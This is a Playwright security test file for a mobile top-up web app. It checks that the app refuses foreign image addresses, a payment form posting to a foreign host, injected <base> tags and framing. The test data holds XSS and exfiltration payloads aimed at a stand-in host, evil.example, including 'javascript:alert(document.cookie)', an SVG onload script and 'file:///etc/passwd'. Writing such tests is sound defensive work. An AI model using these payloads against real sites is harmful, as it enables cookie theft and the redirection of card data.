import type { Page } from '@playwright/test';
import { activePage, expect, loginAs, startPastSplash, storeLogin, test } from './support/fixtures';
import { openEnterMobile, payByCard, typeNumber } from './support/topup';

/** Every address the page asked the network for, off the page's own origin. */
function offSiteRequests(page: Page): string[] {
  // The array is returned while still empty and fills as requests happen, so call this before the
  // first navigation and read the result last.
  const seen: string[] = [];
  page.on('request', (request) => {
    const url = request.url();
    if (!url.startsWith('http://127.0.0.1:') && !url.startsWith('data:') && !url.startsWith('blob:')) seen.push(url);
  });
  return seen;
}

test.describe('addresses from outside the client', () => {
  for (const icon of [
    'https://evil.example/track.png',
    'javascript:alert(document.cookie)',
    'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>',
    'file:///etc/passwd',
    '//evil.example/p.png',
  ]) {
    test(`a stored picture address ${icon.slice(0, 24)}… is not used: the default picture shows`, async ({ page }) => {
      const offSite = offSiteRequests(page);
      await storeLogin(page, { icon });
      await startPastSplash(page);
      await page.locator('.page-current .tabbar').getByText('Profile').tap();
      await expect(activePage(page)).toHaveAttribute('data-name', 'user-profile');
      const photo = activePage(page).locator('img.profile-photo');
      await expect
        .poll(() => photo.evaluate((img: HTMLImageElement) => img.src))
        .toMatch(/\/assets\/custom\/img\/user-profile\.png$/);
      expect(offSite).toEqual([]);
    });
  }

  test('a payment form whose action is a foreign host is never submitted', async ({ page, api }) => {
    const offSite = offSiteRequests(page);
    await api.answer('users/app_ajax_balance', { json: { status: 1, data: { effective_balance: '0.00' } } });
    await api.answer('payments/manual_refill_wallet_for_recharge/', {
      body: '<form name="payu_auto_form" method="post" action="https://evil.example/pay"><input name="card" value="1"></form>',
    });
    await openEnterMobile(page);
    await typeNumber(page, '711234567');
    await activePage(page).locator('#amount').fill('500');
    await activePage(page).locator('#topup-submit').tap();
    await expect(activePage(page)).toHaveAttribute('data-name', 'topup-confirm');
    await activePage(page).getByRole('button', { name: 'Confirm TopUp' }).tap();
    await payByCard(page);
    await expect(page.locator('.dialog.modal-in')).toContainText(
      'The payment page could not be opened. Please try again.',
    );
    expect(new URL(page.url()).pathname).toBe('/');
    expect(offSite).toEqual([]);
  });

  test('an injected <base> has no effect on where relative addresses lead', async ({ page }) => {
    await loginAs(page, 'demo');
    await startPastSplash(page);
    const pageAddress = page.url();
    const resolved = await page.evaluate(() => {
      const base = document.createElement('base');
      base.href = 'https://evil.example/';
      document.head.prepend(base);
      const link = document.createElement('a');
      link.href = 'api/users/app_ajax_balance';
      return [document.baseURI, link.href];
    });
    expect(resolved).toEqual([pageAddress, new URL('api/users/app_ajax_balance', pageAddress).href]);
  });

  test('the start page may not be framed, and says so in a header', async ({ page }) => {
    const response = await page.request.get('/');
    expect(response.headers()['content-security-policy']).toBe("frame-ancestors 'none'");
    const policy = await (await page.request.get('/')).text();
    expect(policy).toMatch(/object-src 'none'; base-uri 'none'/);
  });
});
